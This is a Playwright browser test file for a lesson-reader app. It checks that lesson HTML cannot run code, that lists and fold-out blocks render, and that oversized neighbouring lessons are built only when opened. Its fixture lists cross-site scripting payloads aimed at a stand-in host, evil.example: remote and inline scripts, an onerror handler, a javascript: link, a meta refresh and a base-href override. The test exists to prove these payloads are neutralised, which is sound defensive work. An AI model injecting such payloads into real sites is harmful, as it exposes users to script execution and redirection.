/*
 * Checks in a real browser what a lesson's HTML does once the reader has drawn it: active markup
 * has no effect, lists and fold-outs display as they should, and very large neighbours are left
 * until needed. Each test installs its lessons with useFixtureBundle before openApp, so the app's
 * first content requests already get them, then enters the reader at a chosen row and asserts on
 * the live DOM. The first two tests share one set of lessons; the third supplies four of its own.
 */
import { test, expect, type Page } from '@playwright/test';
import { openApp, settled, shot, top } from './helpers';
import { useFixtureBundle, lessonRecord, current, pageTitle, openLessonRow } from './reading_bundle';
import { fingerDrag } from './touch';

// A request handled by a service worker can bypass page.route, and the app would then show its
// built lessons instead of the fixtures.
test.use({ serviceWorkers: 'block' });

/** Everything a lesson's HTML could do to the app if it were drawn as it came. */
const payloads = (tag: string) => `<p>Payloads ${tag}</p>
<script src="https://evil.example/${tag}.js"></script>
<script async src="https://evil.example/${tag}-async.js"></script>
<script>window.__pwned = 'inline ${tag}'</script>
<iframe srcdoc="<script>parent.__pwned = 'srcdoc ${tag}'</script>"></iframe>
<svg><script>window.__pwned = 'svg ${tag}'</script><style>body { display: none }</style></svg>
<embed src="https://evil.example/${tag}.swf" type="application/x-shockwave-flash">
<meta http-equiv="refresh" content="0;url=https://evil.example/away">
<base href="https://evil.example/">
<style>body { background: red !important } .screen { display: none !important }</style>
<link rel="stylesheet" href="https://evil.example/${tag}.css">
<link rel="stylesheet" precedence="high" href="https://evil.example/${tag}-p.css">
<title>Hacked ${tag}</title>
<img src="https://evil.example/${tag}.png" onerror="window.__pwned = 'img ${tag}'">
<p><a href="javascript:window.__pwned='link ${tag}'">a script link ${tag}</a></p>
<p style="position: fixed; inset: 0; z-index: 99; background: red">overlay ${tag}</p>
<p>After ${tag}</p>`;

/**
 * Three numbered and two bulleted items, in this order: the marker test addresses them by index, 0
 * to 2 for numbers and 3 to 4 for bullets.
 */
const lists = `<p>Steps:</p><ol><li>Open the file</li><li>Read every line</li><li>Close it again</li></ol>
<ul><li>a bullet</li><li>another bullet</li></ul>
<details><summary>Check yourself</summary><p>The answer is 42.</p></details>`;

/**
 * Row k of the list shows lesson id k + 1, so openLessonRow(page, 1) opens 'Payloads one' and row
 * 3 opens 'Numbered'. The length matches the default of five rows that openLessonRow waits for;
 * with another length, the callers must pass the count.
 */
const posts = [
  lessonRecord(1, 'Before', '<p>A calm lesson.</p>'),
  lessonRecord(2, 'Payloads one', payloads('one')),
  lessonRecord(3, 'Payloads two', payloads('two')),
  lessonRecord(4, 'Numbered', lists),
  lessonRecord(5, 'After', '<p>Another calm lesson.</p>'),
];

/** What the app's document looks like from the outside. */
const appState = (page: Page) =>
  page.evaluate(() => ({
    url: location.href,
    base: document.baseURI,
    title: document.title,
    // The app loads its own sheets as screens open; none may come from a lesson.
    foreignSheets: [...document.styleSheets].filter(
      (sheet) =>
        (sheet.href !== null && !sheet.href.startsWith(location.origin)) ||
        (sheet.ownerNode?.textContent ?? '').includes('background: red') ||
        !!(sheet.ownerNode as Element | null)?.closest?.('[data-profile]'),
    ).length,
    bodyBackground: getComputedStyle(document.body).backgroundColor,
    readerShown: getComputedStyle(document.querySelector('[data-testid="lesson-reader"]') ?? document.body).display,
    pwned: (window as { __pwned?: string }).__pwned ?? null,
    frames: window.frames.length,
  }));

test('lessons holding scripts, frames, refreshes, base addresses, styles and titles run none of them, on screen or beside it', async ({
  page,
  context,
}) => {
  const errors: string[] = [];
  page.on('pageerror', (e) => errors.push(e.message));
  const evil: string[] = [];
  // Aborting answers the request without any network, and the recorded resource type lets the last
  // check tell pictures from scripts, stylesheets and documents.
  await context.route('https://evil.example/**', (r) => {
    evil.push(r.request().resourceType() + ' ' + r.request().url());
    return r.abort();
  });
  await useFixtureBundle(page, posts);
  await openApp(page);
  // The baseline is taken on the home screen, before any lesson is drawn. It includes the address,
  // so opening the reader and turning its pages must leave the URL as it was.
  const before = await page.evaluate(() => ({
    url: location.href,
    base: document.baseURI,
    title: document.title,
    foreignSheets: 0,
    bodyBackground: getComputedStyle(document.body).backgroundColor,
  }));
  // Opened on the first payload: the second is its neighbour.
  await openLessonRow(page, 1);
  await expect(current(page).getByText('After one')).toBeVisible();
  await settled(page);
  // These three have no baseline to come from. A null pwned means that no inline script, srcdoc
  // script or onerror handler has set the marker, and zero frames means that the iframe was not
  // created.
  const expected = { ...before, readerShown: 'flex', pwned: null, frames: 0 };
  expect(await appState(page)).toEqual(expected);

  // A javascript: address runs only when it is followed, so the link has to be clicked. The marker
  // would stay on window, so the one state check after the second click covers both links.
  await current(page).getByText('a script link one').click();
  await fingerDrag(page, { x: 350, y: 500 }, { x: 40, y: 500 }, 8);
  await expect(pageTitle(page)).toHaveText('Payloads two');
  await expect(current(page).getByText('After two')).toBeVisible();
  await current(page).getByText('a script link two').click();
  await settled(page);
  expect(await appState(page)).toEqual(expected);
  // The overlay paragraph is drawn in the flow like any other.
  await expect(current(page).getByText('overlay two')).toHaveCSS('position', 'static');
  expect(errors).toEqual([]);
  // Only the lessons' pictures were asked for.
  expect(evil.filter((e) => !e.startsWith('image '))).toEqual([]);
});

test('a numbered list shows its numbers and a bulleted one its bullets, inside the shaded boxes; a fold-out block opens', async ({
  page,
}) => {
  await useFixtureBundle(page, posts);
  await openApp(page);
  await openLessonRow(page, 3);
  // Scoped to the lesson view, so that list items elsewhere on the slide are not counted: 3
  // numbered + 2 bulleted = 5.
  const items = current(page).locator('[data-profile="lesson"] li');
  await expect(items).toHaveCount(5);
  expect(await page.evaluate(() => window.innerWidth)).toBe(390);
  // Cuts a 26 by 28 px piece from item i, starting 12 px below its top. For an item at x 20 that
  // is 300 wide, the marker piece spans 22 to 48 and the blank one 290 to 316. Both must have the
  // same size, because the PNG bytes are compared directly.
  const region = async (i: number, side: 'marker' | 'blank') => {
    const b = (await items.nth(i).boundingBox())!;
    const x = side === 'marker' ? b.x + 2 : b.x + b.width - 30;
    return page.screenshot({ clip: { x, y: b.y + 12, width: 26, height: 28 } });
  };
  for (let i = 0; i < 5; i++) {
    const box = (await items.nth(i).boundingBox())!;
    expect(box.x).toBeGreaterThanOrEqual(10);
    // Something is drawn in the indent, where a blank part of the same box shows nothing.
    expect((await region(i, 'marker')).equals(await region(i, 'blank')), `item ${i}`).toBe(false);
  }
  // Different numbers.
  expect((await region(0, 'marker')).equals(await region(1, 'marker'))).toBe(false);
  // Only the numbered items are compared with each other; bullets may look alike.
  expect((await region(1, 'marker')).equals(await region(2, 'marker'))).toBe(false);
  // The text keeps its indent.
  const textLeft = await items.first().evaluate((li) => {
    // A range over the contents measures the text itself, without the item's padding or its
    // marker. The first rectangle is the first line: text at 50 in an item at 20 gives an indent
    // of 30.
    const r = document.createRange();
    r.selectNodeContents(li);
    return r.getClientRects()[0].left - li.getBoundingClientRect().left;
  });
  expect(Math.round(textLeft)).toBe(30);

  const fold = current(page).locator('[data-profile="lesson"] details');
  // Checked before the click, so that the later visibility is known to come from opening the
  // block.
  await expect(fold.getByText('The answer is 42.')).toBeHidden();
  await fold.locator('summary').click();
  await expect(fold.getByText('The answer is 42.')).toBeVisible();
  for (const theme of ['light', 'dark'] as const) {
    // Switching the attribute in place avoids a reload, which would lose the open reader and the
    // unfolded block.
    await page.evaluate((t) => document.documentElement.setAttribute('data-theme', t), theme);
    await items.first().scrollIntoViewIfNeeded();
    await shot(page, `reader-lists-${theme}`);
  }
  await expect(top(page).getByTestId('lesson-reader')).toBeVisible();
});

test('neighbours too large to build unasked wait until they are turned to, then build', async ({ page }) => {
  // Two kinds of large: this lesson has 3000 sibling paragraphs and over 600,000 characters, while
  // the next has only about 33,000 characters but nests 3000 levels deep. A limit on length alone
  // could miss the second.
  const big = Array.from({ length: 3000 }, (_, i) => `<p>Paragraph ${i} ${'word '.repeat(40)}</p>`).join('') + '<p>The very end.</p>';
  const nested = '<div>'.repeat(3000) + 'deep down' + '</div>'.repeat(3000);
  await useFixtureBundle(page, [
    lessonRecord(1, 'Huge', big),
    lessonRecord(2, 'Between', '<p>A small lesson between two large ones.</p>'),
    lessonRecord(3, 'Deep', nested),
    lessonRecord(4, 'Small', '<p>Small again.</p>'),
  ]);
  await openApp(page);
  // Row 1 is 'Between', which has a large lesson on either side; the 4 replaces the default count
  // of five rows.
  await openLessonRow(page, 1, 4);
  await expect(current(page).getByText('A small lesson between two large ones.')).toBeVisible();
  await settled(page);
  // Returns one entry per lesson view in DOM order, here Huge, Between, Deep. 'Small' has no
  // entry, as it is two pages away.
  const built = () =>
    top(page)
      .locator('[data-profile="lesson"]')
      .evaluateAll((views) => views.map((v) => v.getAttribute('data-built')));
  // The pages beside it hold their places unbuilt.
  expect(await built()).toEqual(['none', 'all', 'none']);
  await fingerDrag(page, { x: 350, y: 500 }, { x: 40, y: 500 }, 8);
  await expect(pageTitle(page)).toHaveText('Deep');
  await expect(current(page).getByText('deep down')).toBeVisible();
  await fingerDrag(page, { x: 40, y: 500 }, { x: 350, y: 500 }, 8);
  await expect(pageTitle(page)).toHaveText('Between');
  await settled(page);
  await fingerDrag(page, { x: 40, y: 500 }, { x: 350, y: 500 }, 8);
  await expect(pageTitle(page)).toHaveText('Huge');
  await expect(current(page).locator('[data-profile="lesson"]')).toHaveAttribute('data-built', 'all');
  // The attribute above is the app's own report; finding the last paragraph in the DOM confirms
  // that building reached the end.
  await expect(current(page).getByText('The very end.')).toBeAttached();
});
